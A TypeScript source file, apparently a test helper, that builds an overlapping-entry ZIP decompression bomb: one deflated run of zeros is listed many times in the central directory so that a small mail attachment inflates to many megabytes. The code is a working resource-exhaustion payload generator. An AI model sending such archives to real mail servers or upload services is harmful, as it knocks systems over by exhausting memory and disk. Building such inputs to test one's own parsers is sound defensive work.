// A ZIP archive whose directory lists one deflated entry many times, under names of its own:
// each listing inflates the same few kilobytes again, so a small mail asks for many megabytes.
import { deflateSync } from "fflate";

const LOCAL_HEADER = 0x04034b50;
const CENTRAL_HEADER = 0x02014b50;
const END_OF_DIRECTORY = 0x06054b50;
const DEFLATE = 8;

/** An archive listing `times` entries that all point at one deflated run of `expanded` zero bytes. */
export function archiveListingOneEntry(times: number, expanded: number): Uint8Array {
  const data = deflateSync(new Uint8Array(expanded), { level: 9 });
  const name = new TextEncoder().encode("bomb_foreground.png");
  const local = new DataView(new ArrayBuffer(30));
  local.setUint32(0, LOCAL_HEADER, true);
  local.setUint16(4, 20, true);
  local.setUint16(8, DEFLATE, true);
  local.setUint32(18, data.length, true);
  local.setUint32(22, expanded, true);
  local.setUint16(26, name.length, true);
  const listedName = (index: number) =>
    new TextEncoder().encode(`${String(index).padStart(5, "0")}_icon.png`);
  const centralSize = times * (46 + listedName(0).length);
  const central = new DataView(new ArrayBuffer(centralSize));
  const centralBytes = new Uint8Array(central.buffer);
  for (let index = 0, at = 0; index < times; index += 1) {
    const listed = listedName(index);
    central.setUint32(at, CENTRAL_HEADER, true);
    central.setUint16(at + 4, 20, true);
    central.setUint16(at + 6, 20, true);
    central.setUint16(at + 10, DEFLATE, true);
    central.setUint32(at + 20, data.length, true);
    central.setUint32(at + 24, expanded, true);
    central.setUint16(at + 28, listed.length, true);
    centralBytes.set(listed, at + 46);
    at += 46 + listed.length;
  }
  const localSize = 30 + name.length + data.length;
  const end = new DataView(new ArrayBuffer(22));
  end.setUint32(0, END_OF_DIRECTORY, true);
  end.setUint16(8, times, true);
  end.setUint16(10, times, true);
  end.setUint32(12, centralSize, true);
  end.setUint32(16, localSize, true);
  const archive = new Uint8Array(localSize + centralSize + 22);
  archive.set(new Uint8Array(local.buffer), 0);
  archive.set(name, 30);
  archive.set(data, 30 + name.length);
  archive.set(centralBytes, localSize);
  archive.set(new Uint8Array(end.buffer), localSize + centralSize);
  return archive;
}
